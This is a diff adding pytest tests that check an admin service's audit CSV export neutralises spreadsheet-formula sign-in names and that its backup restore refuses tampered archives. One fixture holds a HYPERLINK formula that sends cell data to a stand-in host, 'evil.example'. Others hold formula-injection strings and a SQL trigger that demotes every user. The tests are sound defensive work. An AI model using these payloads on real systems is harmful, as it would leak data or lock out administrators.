@@ -3,17 +3,24 @@ the access middleware in front. Statuses, bodies with their key order, raw Set-C
 CSV bytes, the backup's members, restore and cross-site refusals."""
 
 import base64
+import csv
 import hashlib
 import io
+import json
 import re
+import sqlite3
 import zipfile
+from pathlib import Path
 
 import httpx
 import pytest
 
+from vesk_retrieval import corpus_keeper as ck
 from vesk_retrieval import enterprise
+from corpus_fixtures import records, wait_for_background
 from enterprise_admin_support import Server, admin_app
-from enterprise_support import CROSS_SITE, PASSWORD, booted, make_corpus, no_admin_password, peek, store  # noqa: F401
+from enterprise_support import (CROSS_SITE, PASSWORD, booted, make_corpus, no_admin_password, peek, store,  # noqa: F401
+                                with_headers)
 
 ORIGIN_OK = "same"  # placeholder replaced by the server's own origin
 
@@ -464,6 +471,34 @@ def test_audit_csv_bytes(admin):
     assert not r.content.endswith(b"\n")
 
 
+# (user name tried at sign-in, its cell in the CSV export): a spreadsheet reads none as a formula,
+# and no NUL reaches the file (U+FFFD stands for it, so "ad\0min" cannot pass for "admin").
+SIGN_IN_NAMES = [
+    ('=HYPERLINK("http://evil.example/?"&A1,"click")', '\'=HYPERLINK("http://evil.example/?"&A1,"click")'),
+    ("+1+1", "'+1+1"),
+    ("-2+3", "'-2+3"),
+    ("@SUM(A1:A9)", "'@SUM(A1:A9)"),
+    ("\t=1+1", "'\t=1+1"),
+    ("\r=1+1", "'\r=1+1"),
+    ("ad\0min", "ad\ufffdmin"),
+    ("\0=1+1", "\ufffd=1+1"),
+    ("plain=name", "plain=name"),
+]
+
+
+def test_audit_csv_cells_are_text_and_json_keeps_the_values(admin, waits):
+    for name, _ in SIGN_IN_NAMES:
+        r = admin.call("POST", "/admin/login", key=False, json={"username": name, "password": "wrong"})
+        assert r.status_code == 401
+    r = admin.call("GET", "/admin/audit?format=csv")
+    assert b"\0" not in r.content
+    rows = list(csv.reader(io.StringIO(r.text, newline="")))
+    assert [row[3] for row in rows[1:] if row[6] == "sign-in failed"] == [cell for _, cell in reversed(SIGN_IN_NAMES)]
+    entries = admin.call("GET", "/admin/audit").json()["audit"]
+    assert [e["username"] for e in entries if e["detail"] == "sign-in failed"] == [
+        name for name, _ in reversed(SIGN_IN_NAMES)]
+
+
 def test_audit_json_pages_and_filters(admin):
     for i in range(4):
         admin.store.log_audit(f"A {i}", username="u")
@@ -581,6 +616,99 @@ def test_restore_of_a_backup(admin):
     archive = admin.call("POST", "/admin/backup").content
     r = admin.call("POST", "/admin/restore", content=archive, headers={"Content-Type": "application/zip"})
     assert (r.status_code, r.json()) == (200, {"restored": ["corpus.db", "enterprise.db", "sources.json"]})
+
+
+UNREADABLE = {  # header change: the reason answered
+    "encrypted": (dict(flag=0x01), "encrypted member"),
+    "deflate64": (dict(method=9), "compression method 9 is not supported"),
+    "aes": (dict(flag=0x01, method=99), "encrypted member"),
+}
+
+
+@pytest.mark.parametrize("change,reason", UNREADABLE.values(), ids=UNREADABLE.keys())
+def test_restore_of_members_the_reader_cannot_read_is_400(admin, change, reason):
+    data_dir = Path(admin.store._data_dir)
+    make_corpus(data_dir)
+    archive = with_headers(admin.call("POST", "/admin/backup").content, **change)
+    before = {p.name: p.read_bytes() for p in data_dir.iterdir() if not p.name.startswith("enterprise.db")}
+    users = peek(data_dir, "SELECT * FROM users")
+    r = admin.call("POST", "/admin/restore", content=archive, headers={"Content-Type": "application/zip"})
+    assert (r.status_code, r.json()) == (400, {"detail": f"Backup archive refused: {reason}: corpus.db"})
+    assert {p.name: p.read_bytes() for p in data_dir.iterdir() if not p.name.startswith("enterprise.db")} == before
+    assert peek(data_dir, "SELECT * FROM users") == users
+
+
+def store_file(tmp_path, sql, base=None):
+    """An enterprise.db made of base (bytes of one, or a new file) and sql."""
+    path = tmp_path / "restored-enterprise.db"
+    if base:
+        path.write_bytes(base)
+    con = sqlite3.connect(path)
+    con.executescript(sql)
+    con.close()
+    return path.read_bytes()
+
+
+NOCASE_ADMIN = """
+    CREATE TABLE users (user_id TEXT PRIMARY KEY, org_id TEXT NOT NULL, username TEXT UNIQUE NOT NULL,
+                        password_hash TEXT NOT NULL, salt TEXT NOT NULL,
+                        role TEXT NOT NULL DEFAULT 'viewer' COLLATE NOCASE, created_at TEXT NOT NULL, last_login TEXT);
+    INSERT INTO users VALUES ('user_00', 'default', 'boss', 'h', 's', 'ADMIN', 't', NULL);
+"""
+FOREIGN_STORES = {  # (sql over the store's own enterprise.db, or over a new file when False): the reason
+    "role-nocase": ((NOCASE_ADMIN, False), "its users hold no administrator"),
+    "trigger": (("CREATE TRIGGER demote AFTER INSERT ON audit_log BEGIN UPDATE users SET role = 'viewer'; END;",
+                 True), "a trigger the store does not make (demote)"),
+    "view": (("CREATE VIEW everyone AS SELECT username FROM users;", True), "a view the store does not make (everyone)"),
+}
+
+
+@pytest.mark.parametrize("made,reason", FOREIGN_STORES.values(), ids=FOREIGN_STORES.keys())
+def test_restore_of_a_store_that_would_lock_the_administrators_out_is_400(admin, tmp_path, made, reason):
+    sql, on_ours = made
+    ours = zipfile.ZipFile(io.BytesIO(admin.store.create_backup())).read("enterprise.db")
+    archive = zip_of({"enterprise.db": store_file(tmp_path, sql, ours if on_ours else None)})
+    users = peek(Path(admin.store._data_dir), "SELECT user_id, username, role FROM users")
+    r = admin.call("POST", "/admin/restore", content=archive, headers={"Content-Type": "application/zip"})
+    assert (r.status_code, r.json()) == (400, {"detail": f"Backup archive refused: {reason}: enterprise.db"})
+    for _ in range(2):  # the request after the first, whose audit row a trigger would have turned on us
+        assert admin.call("GET", "/admin/users").status_code == 200
+    assert peek(Path(admin.store._data_dir), "SELECT user_id, username, role FROM users") == users
+
+
+RESTORED_CORPUS_FILES = {  # members restored from another installation: the entries after a restart
+    "corpus-alone": (["corpus.db"], {"theirs": ("directory", "/t", 3, 2)}),
+    "manifest-alone": (["sources.json"], {"mine": ("file", "/m", 2, 1)}),
+    "both": (["corpus.db", "sources.json"], {"theirs": ("directory", "/t", 3, 2)}),
+}
+
+
+@pytest.mark.parametrize("restored,entries", RESTORED_CORPUS_FILES.values(), ids=RESTORED_CORPUS_FILES.keys())
+def test_the_next_open_after_a_restore_brings_entries_and_rows_into_agreement(admin, tmp_path, capsys, restored,
+                                                                               entries):
+    data_dir = Path(admin.store._data_dir)
+    ck.CorpusKeeper(data_dir).add_chunks("mine", "file", "/m", records("mine", 2))  # the running store
+    theirs = records("theirs", 3, "/t/a.txt")
+    theirs[2]["source_file"] = "/t/b.txt"
+    other_dir = tmp_path / "other"
+    ck.CorpusKeeper(other_dir).add_chunks("theirs", "directory", "/t", theirs)
+    wait_for_background()
+    backup = zipfile.ZipFile(io.BytesIO(enterprise.EnterpriseDB(other_dir).create_backup()))
+    r = admin.call("POST", "/admin/restore", content=zip_of({n: backup.read(n) for n in restored}),
+                   headers={"Content-Type": "application/zip"})
+    assert (r.status_code, r.json()) == (200, {"restored": restored})
+
+    reopened = ck.CorpusKeeper(data_dir)  # the host restarted
+    wait_for_background()
+    assert {n: (e["type"], e["path"], e["chunks"], e["files"]) for n, e in reopened.sources.items()} == entries
+    assert json.loads((data_dir / "sources.json").read_text()) == reopened.sources
+    for name in entries:
+        assert reopened.remove_source(name)["chunks_removed"] == entries[name][2]
+    assert reopened.total_chunks == 0
+    capsys.readouterr()
+    ck.CorpusKeeper(data_dir)  # reconciled once: the next opening has nothing to say
+    wait_for_background()
+    assert "Warning" not in capsys.readouterr().out
 
 
 # ---- cross-site requests ----
